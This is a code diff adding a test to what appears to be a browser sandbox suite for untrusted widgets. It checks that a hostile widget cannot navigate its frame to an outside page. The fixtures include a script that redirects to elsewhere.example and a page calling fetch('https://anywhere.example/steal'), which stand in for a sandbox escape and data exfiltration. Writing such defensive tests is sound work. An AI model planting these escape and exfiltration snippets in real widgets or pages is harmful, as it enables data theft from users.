@@ -138,6 +138,16 @@ const attack = archive([
   ['pic.png', new Uint8Array(PNG_1X1)],
 ])
 const plain = archive([['index.html', '<!doctype html><p>plain</p>']])
+// Leaves the package for an outside document, which would run under no policy of the package's.
+const wanderer = archive([
+  ['index.html', `<!doctype html><p>leaving</p><script src="leave.js"></script>`],
+  // late, as the hostile widget's requests: the test's interception attaches to the frame late
+  ['leave.js', "setTimeout(() => { location.href = 'https:' + '//elsewhere.example/page.html' }, 500)"],
+])
+const ELSEWHERE_PAGE = `<!doctype html><p>elsewhere</p><script>
+parent.postMessage({ widget: 'elsewhere', fetched: 'not yet' }, '*')
+fetch('https://anywhere.example/steal').then(() => parent.postMessage({ widget: 'elsewhere', fetched: true }, '*'))
+</script>`
 
 let browser: Browser
 let context: BrowserContext
@@ -184,6 +194,7 @@ beforeEach(async () => {
       'widget-check.html': { body: PAGE, contentType: 'text/html; charset=utf-8' },
       'widgets/attack.zip': { body: attack.bytes, contentType: 'application/zip' },
       'widgets/plain.zip': { body: plain.bytes, contentType: 'application/zip' },
+      'widgets/wanderer.zip': { body: wanderer.bytes, contentType: 'application/zip' },
     },
   })
   page = await context.newPage()
@@ -283,6 +294,25 @@ describe('a hostile widget', () => {
     expect(host.frames.map((frame) => frame.operation)).toEqual(['configuration.read'])
     expect(host.exitRequests).toBe(0)
     expect(page.url()).toBe(PAGE_URL)
+  })
+
+  it('cannot show an outside document in its frame by navigating there', async () => {
+    let asked = 0
+    await page.route('https://elsewhere.example/page.html', (route) => {
+      asked += 1
+      return route.fulfill({ status: 200, contentType: 'text/html', body: ELSEWHERE_PAGE })
+    })
+    const errors = await page.evaluate(
+      (asset) => (window as unknown as { show(asset: unknown): Promise<string[]> }).show(asset),
+      assetOf('wanderer', wanderer, '/assets/widgets/wanderer.zip'),
+    )
+    expect(errors).toEqual([])
+    // the navigation is asked for, and its answer refused: the outside document never runs
+    await expect.poll(() => asked, { timeout: 10_000 }).toBe(1)
+    await page.waitForTimeout(1000)
+    const received = await page.evaluate(() => (window as unknown as { received: unknown[] }).received)
+    expect(received).toEqual([])
+    expect(outside).not.toContain('https://anywhere.example/steal')
   })
 
   it('still runs under a policy the player page has by then, which it cannot loosen', async () => {
